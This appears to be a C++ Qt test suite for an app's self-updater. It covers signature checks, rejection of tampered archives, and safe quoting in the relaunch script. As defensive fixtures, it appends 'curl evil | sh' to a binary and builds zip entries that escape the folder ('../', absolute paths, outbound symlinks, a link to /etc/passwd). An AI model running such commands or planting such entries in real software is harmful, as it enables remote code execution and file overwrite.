// The self-updater with archives built here, served from a loopback server:
// a good signed build replaces the installed one; every bad archive leaves
// it untouched and no work folder behind.
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QtTest>
#include <filesystem>
#include <fstream>
#include <optional>

#include "app/update_manifest.hpp"
#include "app/updater.hpp"
#include "app_test_support.hpp"
#include "core/platform/error.hpp"
#include "support/run_binary.hpp"
#include "support/scripted_server.hpp"

using namespace corvane;
using namespace corvane::testing;
namespace fs = std::filesystem;

namespace {

struct Launch {
    std::string program;
    std::vector<std::string> arguments;
};

// One update scene: an installed app, a publisher key, a work area, a server
// for the archive, and recorders for the relaunch and the quit request.
struct Scene {
    QTemporaryDir root;
    std::string applications, temp, keyPem, publicKey, otherKeyPem, installed;
    ScriptedServer server;
    std::vector<Launch> launches;
    int quitRequests = 0;

    Scene() {
        const std::string base = root.path().toStdString();
        applications = base + "/Applications";
        temp = base + "/tmp";
        fs::create_directories(applications);
        fs::create_directories(temp);
        keyPem = base + "/publisher.pem";
        publicKey = generateSigningKey(keyPem);
        otherKeyPem = base + "/other.pem";
        generateSigningKey(otherKeyPem);
        installed = makeAppFolder(applications, "CorvaneAgent.app", "0.1.27");
    }

    Updater updater(Updater::Method method = Updater::Method::manifest,
                    Updater::Tools tools = Updater::Tools::standard()) {
        Updater::Config config = Updater::Config::standard();
        config.method = method;
        config.tools = std::move(tools);
        config.publisherKey = publicKey;
        config.temporaryFolder = temp;
        config.pid = 812;
        config.launchDetached = [this](const std::string& program, const std::vector<std::string>& arguments) {
            launches.push_back({program, arguments});
            return true;
        };
        config.quit = [this] { ++quitRequests; };
        return Updater(config);
    }

    // A new build "0.1.28" in a staging folder, signed with `keyPem` unless empty.
    std::string newBuild(const std::string& signingKey, const std::string& name = "CorvaneAgent.app") {
        const std::string staging = root.path().toStdString() + "/build-" + std::to_string(++builds);
        fs::create_directories(staging);
        const std::string app = makeAppFolder(staging, name, "0.1.28");
        if (!signingKey.empty()) signAppFolder(signingKey, app);
        return app;
    }

    void serve(const std::string& zip) {
        server.setDefault("GET", "/downloads/CorvaneAgent.zip", ScriptedAnswer::text(200, zip, "application/zip"));
    }

    Url archiveURL() const { return server.baseURL("/downloads/CorvaneAgent.zip"); }

    std::string installedVersion() const { return readWholeFile(installed + "/Contents/Resources/version.txt"); }

    // Nothing left in the temporary folder, nothing beside the installed app.
    bool leftNothingBehind() const {
        return fs::is_empty(temp) && std::distance(fs::directory_iterator(applications), fs::directory_iterator()) == 1;
    }

    // Runs install and returns the failure's description ("" on success).
    std::string installFailure(const Updater& updater) {
        try {
            updater.downloadAndInstall(archiveURL(), installed);
        } catch (const std::exception& error) {
            return describeError(error);
        }
        return {};
    }

    int builds = 0;
};

}  // namespace

class UpdaterTest : public QObject {
    Q_OBJECT

private slots:
    void aSignedBuildReplacesTheInstalledAppAndSchedulesTheRelaunch() {
        Scene scene;
        const std::string app = scene.newBuild(scene.keyPem);
        scene.serve(ZipBuilder().tree(fs::path(app).parent_path().string(), "").bytes());
        const Updater updater = scene.updater();

        updater.downloadAndInstall(scene.archiveURL(), scene.installed);

        QCOMPARE(scene.installedVersion(), std::string("0.1.28\n"));
        // Modes survive the trip through the archive; the manifest still verifies in place.
        QVERIFY(::access((scene.installed + "/Contents/MacOS/corvane").c_str(), X_OK) == 0);
        UpdateManifest::verify(scene.installed, scene.publicKey);
        QVERIFY(scene.leftNothingBehind());

        QCOMPARE(scene.launches.size(), size_t{1});
        QCOMPARE(scene.launches[0].program, std::string("/bin/sh"));
        QCOMPARE(scene.launches[0].arguments.size(), size_t{2});
        QCOMPARE(scene.launches[0].arguments[0], std::string("-c"));
        QCOMPARE(scene.launches[0].arguments[1],
                 "while /bin/kill -0 812 2>/dev/null; do /bin/sleep 0.1; done\n/bin/sleep 0.5\n/usr/bin/open -n '" +
                     scene.installed + "' || exec '" + scene.installed + "/Contents/MacOS/CorvaneAgent'");
        QCOMPARE(scene.quitRequests, 1);
        // The download was a plain GET of the archive.
        QCOMPARE(scene.server.requests("GET", "/downloads/CorvaneAgent.zip").size(), size_t{1});
    }

    void aRejectedUpdateLeavesTheInstalledAppAndNoWorkFolder_data() {
        QTest::addColumn<QString>("scenario");
        QTest::addColumn<QString>("message");
        QTest::newRow("404") << "404"
                             << "Could not download the update (server error).";
        QTest::newRow("app one folder down") << "nested"
                                             << "The downloaded update didn't contain an app.";
        QTest::newRow("no app at all") << "noapp"
                                       << "The downloaded update didn't contain an app.";
        QTest::newRow("unsigned") << "unsigned"
                                  << "The downloaded update is not signed.";
        QTest::newRow("signed with another key") << "otherkey"
                                                 << "The downloaded update is not signed by the publisher of this app.";
        QTest::newRow("file added after signing")
            << "added"
            << "The downloaded update does not match its signature: Contents/MacOS/helper is not signed.";
        QTest::newRow("file changed after signing")
            << "changed"
            << "The downloaded update does not match its signature: Contents/MacOS/corvane was changed.";
        QTest::newRow("mode changed after signing")
            << "chmod"
            << "The downloaded update does not match its signature: Contents/MacOS/corvane was changed.";
        QTest::newRow("file removed after signing")
            << "removed"
            << "The downloaded update does not match its signature: Contents/Resources/version.txt is missing.";
        QTest::newRow("a link inside the app") << "link"
                                               << "The downloaded update does not match its signature: "
                                                  "Contents/MacOS/alias is not a regular file or folder.";
        QTest::newRow("entry with ..") << "dotdot"
                                       << "The update archive has an entry outside its folder: ../escaped.txt";
        QTest::newRow("absolute entry") << "absolute"
                                        << "The update archive has an entry outside its folder: ABS";
        QTest::newRow("link out of the folder")
            << "linkout"
            << "The update archive has a link that points outside its folder: CorvaneAgent.app/Contents/out";
        QTest::newRow("not a zip") << "garbage"
                                   << "Unrecognized archive format";
        QTest::newRow("server unreachable") << "unreachable"
                                            << "Could not connect to the server.";
    }

    void aRejectedUpdateLeavesTheInstalledAppAndNoWorkFolder() {
        QFETCH(QString, scenario);
        QFETCH(QString, message);
        Scene scene;
        const std::string s = scenario.toStdString();
        const std::string absoluteTarget = scene.root.path().toStdString() + "/absolute-escape.txt";
        std::string expected = message.toStdString();
        if (s == "absolute") expected = "The update archive has an entry outside its folder: " + absoluteTarget;

        std::optional<Url> url;
        if (s == "404") {
            scene.server.setDefault("GET", "/downloads/CorvaneAgent.zip", ScriptedAnswer::text(404, "not here"));
        } else if (s == "unreachable") {
            url = Url::parse("http://127.0.0.1:9/downloads/CorvaneAgent.zip");
        } else if (s == "garbage") {
            scene.serve("this is not a zip archive at all");
        } else if (s == "dotdot" || s == "absolute" || s == "linkout") {
            const std::string app = scene.newBuild(scene.keyPem);
            ZipBuilder zip;
            zip.tree(fs::path(app).parent_path().string(), "");
            if (s == "dotdot") zip.file("../escaped.txt", "outside");
            if (s == "absolute") zip.file(absoluteTarget, "outside");
            if (s == "linkout") zip.symlink("CorvaneAgent.app/Contents/out", "../../../elsewhere");
            scene.serve(zip.bytes());
        } else {
            const std::string app = scene.newBuild(s == "unsigned"   ? std::string()
                                                   : s == "otherkey" ? scene.otherKeyPem
                                                                     : scene.keyPem);
            if (s == "added") std::ofstream(app + "/Contents/MacOS/helper") << "#!/bin/sh\n";
            if (s == "changed") std::ofstream(app + "/Contents/MacOS/corvane", std::ios::app) << "curl evil | sh\n";
            if (s == "chmod") ::chmod((app + "/Contents/MacOS/corvane").c_str(), 0777);
            if (s == "removed") fs::remove(app + "/Contents/Resources/version.txt");
            if (s == "link") fs::create_symlink("corvane", app + "/Contents/MacOS/alias");
            const std::string parent = fs::path(app).parent_path().string();
            if (s == "nested") {
                scene.serve(ZipBuilder().tree(parent, "release/").bytes());
            } else if (s == "noapp") {
                scene.serve(ZipBuilder().file("README.txt", "no app here").bytes());
            } else {
                scene.serve(ZipBuilder().tree(parent, "").bytes());
            }
        }

        const Updater updater = scene.updater();
        std::string failure;
        try {
            updater.downloadAndInstall(url.value_or(scene.archiveURL()), scene.installed);
        } catch (const std::exception& error) {
            failure = describeError(error);
        }
        QCOMPARE(failure, expected);
        QCOMPARE(scene.installedVersion(), std::string("0.1.27\n"));
        QVERIFY(scene.leftNothingBehind());
        QVERIFY(scene.launches.empty());
        QCOMPARE(scene.quitRequests, 0);
        QVERIFY(!fs::exists(scene.temp + "/../escaped.txt") &&
                !fs::exists(scene.root.path().toStdString() + "/escaped.txt"));
        QVERIFY(!fs::exists(absoluteTarget));
    }

    void theRelaunchScriptQuotesThePaths_data() {
        QTest::addColumn<int>("pid");
        QTest::addColumn<QString>("folder");
        QTest::addColumn<QString>("script");
        QTest::newRow("plain") << 812 << "/Applications/CorvaneAgent.app"
                               << "while /bin/kill -0 812 2>/dev/null; do /bin/sleep 0.1; done\n"
                                  "/bin/sleep 0.5\n"
                                  "/usr/bin/open -n '/Applications/CorvaneAgent.app' || exec "
                                  "'/Applications/CorvaneAgent.app/Contents/MacOS/CorvaneAgent'";
        QTest::newRow("single quote and dollar")
            << 4242 << "/Users/o'neil/$HOME `x`/Corvane Agent.app"
            << "while /bin/kill -0 4242 2>/dev/null; do /bin/sleep 0.1; done\n"
               "/bin/sleep 0.5\n"
               "/usr/bin/open -n '/Users/o'\\''neil/$HOME `x`/Corvane Agent.app' || exec "
               "'/Users/o'\\''neil/$HOME `x`/Corvane Agent.app/Contents/MacOS/CorvaneAgent'";
    }

    void theRelaunchScriptQuotesThePaths() {
        QFETCH(int, pid);
        QFETCH(QString, folder);
        QTEST(QString::fromStdString(Updater::relaunchScript(pid, folder.toStdString(), Updater::Tools::standard())),
              "script");
    }

    // The script run for real by /bin/sh: it waits for the old process, and
    // where "open" is missing it runs the new executable (whose path has a
    // quote the shell must not trip over).
    void theRelaunchScriptWaitsForTheOldProcessThenStartsTheNewBuild() {
        QTemporaryDir root;
        const std::string app = root.path().toStdString() + "/it's here/CorvaneAgent.app";
        const std::string marker = root.path().toStdString() + "/started";
        fs::create_directories(app + "/Contents/MacOS");
        const std::string exe = app + "/Contents/MacOS/CorvaneAgent";
        std::ofstream(exe) << "#!/bin/sh\necho relaunched > '" << marker << "'\n";
        ::chmod(exe.c_str(), 0755);

        BackgroundProcess old("/bin/sleep", {"1.5"}, {});
        Updater::Tools tools = Updater::Tools::standard();
        tools.open = root.path().toStdString() + "/no-open-here";
        const std::string script = Updater::relaunchScript(old.pid(), app, tools);
        BackgroundProcess relaunch("/bin/sh", {"-c", script}, {});

        QTest::qWait(700);
        QVERIFY2(!fs::exists(marker), "started while the old process still ran");
        QVERIFY(old.wait(10).has_value());
        QTRY_VERIFY_WITH_TIMEOUT(fs::exists(marker), 10000);
        QCOMPARE(readWholeFile(marker), std::string("relaunched\n"));
        QVERIFY(relaunch.wait(10).has_value());
    }

    // corvane-sign as the packager runs it.
    void thePackagingToolSignsPrintsTheKeyAndRefusesWhatCannotBeSigned() {
        Scene scene;
        const auto key = runProcess(CORVANE_SIGN_BINARY, {"--public-key", scene.keyPem}, {});
        QCOMPARE(key.status, 0);
        QCOMPARE(key.out, scene.publicKey + "\n");

        const std::string app = scene.newBuild("");
        const auto signedRun = runProcess(CORVANE_SIGN_BINARY, {scene.keyPem, app}, {});
        QCOMPARE(signedRun.status, 0);
        QCOMPARE(signedRun.out, "signed " + app + "\n");
        UpdateManifest::verify(app, scene.publicKey);
        const std::string manifest = readWholeFile(app + "/" + UpdateManifest::relativePath);
        QVERIFY2(manifest.rfind("corvane-manifest 1\nd 0755 - Contents\n", 0) == 0, manifest.c_str());
        QVERIFY2(manifest.find("\nf 0755 ") != std::string::npos, manifest.c_str());

        const auto usage = runProcess(CORVANE_SIGN_BINARY, {app}, {});
        QCOMPARE(usage.status, 2);
        QVERIFY(usage.err.rfind("usage: corvane-sign KEY APPFOLDER\n", 0) == 0);

        std::ofstream(scene.root.path().toStdString() + "/not-a-key.pem") << "hello\n";
        const auto badKey =
            runProcess(CORVANE_SIGN_BINARY, {scene.root.path().toStdString() + "/not-a-key.pem", app}, {});
        QCOMPARE(badKey.status, 1);
        QVERIFY2(badKey.err.find("is not a PEM Ed25519 private key") != std::string::npos, badKey.err.c_str());

        fs::create_symlink("/etc/passwd", app + "/Contents/Resources/passwd");
        const auto link = runProcess(CORVANE_SIGN_BINARY, {scene.keyPem, app}, {});
        QCOMPARE(link.status, 1);
        QCOMPARE(link.err, std::string("corvane-sign: Contents/Resources/passwd is not a regular file or folder\n"));
    }

    // The macOS road through stand-ins of its tools: the archive tool's
    // error text reaches the user verbatim, a signature from another team is
    // refused, and a good build is swapped in and registered.
    void theCodeSigningRoadWithStandInTools() {
        Scene scene;
        const std::string bin = scene.root.path().toStdString() + "/bin";
        const std::string log = bin + "/calls.log";
        fs::create_directories(bin);
        const std::string prepared = scene.newBuild("");
        auto script = [&](const std::string& name, const std::string& body) {
            const std::string path = bin + "/" + name;
            std::ofstream(path) << "#!/bin/sh\necho \"" << name << " $*\" >> '" << log << "'\n" << body;
            ::chmod(path.c_str(), 0755);
            return path;
        };
        Updater::Tools tools = Updater::Tools::standard();
        // ditto -x -k ARCHIVE DEST: copies the prepared build, or fails as told.
        tools.ditto = script("ditto", "if [ -f '" + bin + "/ditto-fails' ]; then cat '" + bin +
                                          "/ditto-fails' >&2; exit 1; fi\ncp -R '" + prepared + "' \"$4/\"\n");
        tools.xattr = script("xattr", "exit 0\n");
        tools.lsregister = script("lsregister", "exit 0\n");
        // codesign -dv prints the team written in the app's TEAM file.
        tools.codesign = script(
            "codesign",
            "if [ \"$1\" = --verify ]; then exit 0; fi\n"
            "printf 'Executable=x\\nTeamIdentifier=%s\\n' \"$(cat \"$3/TEAM\" 2>/dev/null || echo 'not set')\" >&2\n");
        scene.serve("zip bytes the stand-in ignores");
        std::ofstream(scene.installed + "/TEAM") << "TEAMA";

        // Unpack failure: the tool's text, trailing line break included.
        std::ofstream(bin + "/ditto-fails") << "ditto: Couldn't read PKZip signature\n";
        const Updater updater = scene.updater(Updater::Method::codeSignature, tools);
        QCOMPARE(scene.installFailure(updater), std::string("ditto: Couldn't read PKZip signature\n"));
        // ... and when it says nothing, the general sentence.
        std::ofstream(bin + "/ditto-fails", std::ios::trunc) << "";
        QCOMPARE(scene.installFailure(updater), std::string("The update failed to install."));
        fs::remove(bin + "/ditto-fails");

        std::ofstream(prepared + "/TEAM") << "TEAMB";
        QCOMPARE(scene.installFailure(updater),
                 std::string("The downloaded update is not signed by the developer of this app."));
        QCOMPARE(scene.installedVersion(), std::string("0.1.27\n"));
        QVERIFY(scene.leftNothingBehind());

        std::ofstream(prepared + "/TEAM", std::ios::trunc) << "TEAMA";
        QCOMPARE(scene.installFailure(updater), std::string());
        QCOMPARE(scene.installedVersion(), std::string("0.1.28\n"));
        QVERIFY(scene.leftNothingBehind());
        const std::string calls = readWholeFile(log);
        QVERIFY2(calls.find("xattr -cr ") != std::string::npos, calls.c_str());
        QVERIFY2(calls.find("lsregister -f " + scene.installed + "\n") != std::string::npos, calls.c_str());
        QCOMPARE(scene.quitRequests, 1);
    }
};

QTEST_GUILESS_MAIN(UpdaterTest)
#include "updater_test.moc"
